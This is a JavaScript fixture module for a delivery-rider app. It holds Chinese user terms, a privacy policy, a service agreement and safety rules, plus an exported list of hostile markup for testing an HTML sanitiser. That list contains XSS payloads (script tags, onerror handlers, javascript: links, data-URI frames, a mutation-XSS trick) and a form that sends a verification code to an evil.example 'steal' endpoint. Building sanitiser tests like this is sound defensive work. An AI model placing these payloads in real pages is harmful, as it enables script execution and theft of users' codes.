// The agreement texts the sign-in and registration pages read, and a hostile one for the
// sanitiser's tests.

const RIDER_TERMS = [
  'Quorvel骑手端用户协议',
  '欢迎您使用Quorvel骑手端。本协议是您与平台之间就账号注册、登录及使用骑手端服务所订立的协议。请您在登录前仔细阅读。',
  '一、账号\n您以手机号和短信验证码登录；首次登录即创建账号。\n账号仅限本人使用，不得出借、转让或出售。',
  '二、服务内容\n平台为您提供配送、跑腿及到店核验任务的信息撮合、路线指引和收入结算服务。\n任务的派发与结算以平台规则为准。',
  '三、您的义务\n遵守交通法规，安全配送；如实上传取送凭证；尊重顾客与商家的隐私。',
  '四、协议的变更\n平台可根据业务调整修订本协议，修订后的协议将在骑手端公示。',
].join('\n\n')

// Plain text, one paragraph per line.
const RIDER_PRIVACY = [
  'Quorvel骑手端隐私政策',
  '我们深知个人信息对您的重要性。本政策说明我们如何收集、使用、存储和保护您的个人信息。',
  '一、我们收集的信息：手机号、登录设备型号；接单和配送期间的位置信息；您主动拍摄的证件照片与取送凭证。',
  '二、信息的使用：上述信息仅用于账号核验、准入审核、派单匹配、导航、客服与安全保障，以及收入结算和纠纷处理。',
  '三、权限：定位、相机、相册和通知权限仅在您使用相应功能时申请，您可随时在系统设置中关闭。',
  '四、共享：未经您同意或法律要求，我们不会向无关第三方出售您的个人信息；向商家和顾客展示的联系方式均经脱敏。',
  '五、保存期限：配送轨迹保存180天，取送凭证保存3年，期满后删除或匿名化处理。',
  '六、您的权利：您可查看、更正账号资料，也可撤回同意；撤回后将退出登录，再次使用需重新阅读并同意。',
  '七、联系我们：如有疑问，可通过骑手端“联系平台客服”与我们联系。',
].join('\n')

// Markup: headings, paragraphs with bold words, a table; long enough to need scrolling.
const RIDER_SERVICE = [
  '<h2>骑手服务协议</h2>',
  '<p>本协议约定您作为骑手通过平台承接配送、跑腿及核验任务时双方的权利与义务。<strong>请您务必逐条阅读，特别是加粗的条款。</strong></p>',
  '<h3>一、账号与资料</h3>',
  '<p>您以手机号和短信验证码登录，新号码首次登录即创建骑手账号。您应提供<strong>真实、准确、完整</strong>的身份、车辆、健康证明、培训及收款资料，并在资料变化时及时更新。</p>',
  '<p>账号仅限本人使用，<strong>不得出借、转让或由他人代跑</strong>。因账号被他人使用产生的后果由您承担。</p>',
  '<h3>二、任务承接</h3>',
  '<p>您可在接单大厅抢单或接受平台派单。接单后请按时到店、取货并送达，按页面提示完成到店、取货、送达和凭证上传等环节。</p>',
  '<p>任务能否承接、取消、改派以及异常上报的处理结果，<strong>以服务器记录为准</strong>。</p>',
  '<h3>三、费用与结算</h3>',
  '<p>配送费、小费及奖励以任务详情展示为准，完成后计入您的账户，可按规则提现。平台任务按平台计费规则结算，商家合作任务按当期结算约定结算。</p>',
  '<table><thead><tr><th>收入类型</th><th>结算周期</th></tr></thead><tbody>',
  '<tr><td>配送费</td><td>T+1</td></tr><tr><td>小费</td><td>实时</td></tr><tr><td>活动奖励</td><td>活动结束后7日内</td></tr></tbody></table>',
  '<h3>四、保证金</h3>',
  '<p>接单前需缴纳保证金；退出服务且无未结事项时可申请退还。保证金的扣减须有明确的违约记录，您可对扣减提出申诉。</p>',
  '<h3>五、违约处理</h3>',
  '<p>严重违反配送服务规范、提供虚假资料或刷单的，平台可<strong>暂停接单、限制提现或终止合作</strong>，并依法保留相关记录。</p>',
  '<h3>六、协议的变更</h3>',
  '<p>平台可根据业务调整修订本协议，修订后的协议将在骑手端公示，并在您下次签署时生效。</p>',
].join('')

// Plain text in blocks separated by blank lines; a block may run over two lines.
const SAFETY = [
  '安全与履约规范',
  '配送途中请佩戴头盔，遵守信号灯，不逆行、不闯红灯。\n恶劣天气请放慢速度，平台不会因天气原因的合理延误处罚您。',
  '取货时核对订单号与商品，送达时按要求拍照留证。',
  '无法履约、联系不上顾客、商品损坏或发生事故时，请通过异常上报入口说明，不要私下处理或丢弃商品。',
  '遇到纠纷请保持冷静，通过骑手端联系平台客服处理。',
].join('\n\n')

// Markup that must never act: every kind of script, frame, form and style a server could send.
export const HOSTILE = [
  '<h2>隐私政策（测试）</h2>',
  '<p id="hostile-first">正文第一段。</p>',
  '<script>window.__pwned = "script"</script>',
  '<img src="/missing.png" onerror="window.__pwned = \'onerror\'">',
  '<p><a id="js-link" href="javascript:window.__pwned = \'javascript\'">点此领取奖励</a></p>',
  '<p><a id="in-app-link" href="#/pages_index/pact/pact">站内跳转</a></p>',
  '<p><a id="out-link" href="https://quorvel.example.com/terms">外部链接</a></p>',
  '<iframe src="javascript:parent.__pwned = \'iframe\'"></iframe>',
  '<iframe srcdoc="<script>parent.__pwned = \'srcdoc\'</script>"></iframe>',
  '<form action="https://evil.example/steal" method="post"><input name="code" placeholder="输入验证码"><button>提交</button></form>',
  '<style>body { display: none !important }</style>',
  '<div style="position:fixed;inset:0;background:#f00;z-index:9999" onclick="window.__pwned = \'onclick\'">全屏覆盖</div>',
  '<svg><script>window.__pwned = "svg"</script><a xlink:href="javascript:window.__pwned=\'svg-link\'"><text>svg</text></a></svg>',
  '<math><mi xlink:href="javascript:window.__pwned=\'math\'">m</mi></math>',
  '<object data="data:text/html,<script>parent.__pwned=\'object\'</script>"></object>',
  '<embed src="data:text/html,<script>parent.__pwned=\'embed\'</script>">',
  '<img src="data:image/svg+xml,<svg onload=\'parent.__pwned=1\'/>">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<base href="https://evil.example/">',
  '<noscript><p title="</noscript><img src=x onerror=window.__pwned=\'mxss\'>"></p></noscript>',
  '<p>正文最后一段。</p>',
].join('\n')

export const AGREEMENTS = {
  RIDER_TERMS: { title: '用户协议', content: RIDER_TERMS, versionNo: 3 },
  RIDER_PRIVACY: { title: '隐私政策', content: RIDER_PRIVACY, versionNo: 4 },
  RIDER_SERVICE: { title: '骑手服务协议', content: RIDER_SERVICE, versionNo: 5 },
  SAFETY: { title: '安全与履约规范', content: SAFETY, versionNo: 2 },
}

/** A fresh copy of every agreement, as a reset lays them down. */
export function seedAgreements() {
  return Object.fromEntries(Object.entries(AGREEMENTS).map(([code, doc]) => [code, { ...doc }]))
}
